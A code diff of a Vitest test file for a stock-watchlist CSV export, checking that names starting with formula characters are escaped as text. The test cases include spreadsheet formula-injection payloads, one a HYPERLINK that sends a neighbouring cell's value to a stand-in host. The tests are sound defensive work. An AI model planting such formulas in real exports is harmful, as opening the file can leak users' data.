@@ -1,5 +1,6 @@
+import Papa from 'papaparse';
 import { describe, expect, it } from 'vitest';
-import { WatchlistEntry } from '../../../stocks/data/watchlist-models';
+import { WatchlistEntry } from '../../../stocks/watchlist/data/watchlist-models';
 import { codesFromText, watchlistCsv } from './watchlist-csv';
 
 const entry = (code: string, name: string | undefined, market?: string, deleted = false) =>
@@ -19,13 +20,22 @@ describe('watchlist export', () => {
     );
   });
 
-  it.each(['=HYPERLINK("http://x")', '+1', '-2+3', '@SUM(A1)'])(
-    'writes a name that a spreadsheet would run (%s) as text',
-    (name) => {
-      const row = watchlistCsv([entry('AAPL', name)]).split('\r\n')[1]!;
-      expect(row.split(',')[1]!.replace(/^"|"$/g, '').startsWith("'")).toBe(true);
+  it.each([
+    { name: 'a formula', text: '=HYPERLINK("http://x")' },
+    { name: 'a plus', text: '+1' },
+    { name: 'a minus', text: '-2+3' },
+    { name: 'an at sign', text: '@SUM(A1)' },
+    {
+      name: 'a formula with a line break after it',
+      text: '=HYPERLINK("https://x.example/?"&A2,"看")\n',
     },
-  );
+    { name: 'a formula with lines after it', text: '+1\r\nmore' },
+    { name: 'a tab first', text: '\t=1' },
+    { name: 'a carriage return first', text: '\r=1' },
+  ])('writes a name that a spreadsheet would run ($name) as text', ({ text }) => {
+    const [row] = Papa.parse<string[]>(watchlistCsv([entry('AAPL', text)]).slice(1)).data.slice(1);
+    expect(row).toEqual(['AAPL', `'${text}`, '', '2025-01-06 09:30:00']);
+  });
 
   it('reads back as the codes it wrote', () => {
     const entries = [entry('600519', '贵州茅台', 'sh'), entry('BRK.B', '=x', 'nyse')];
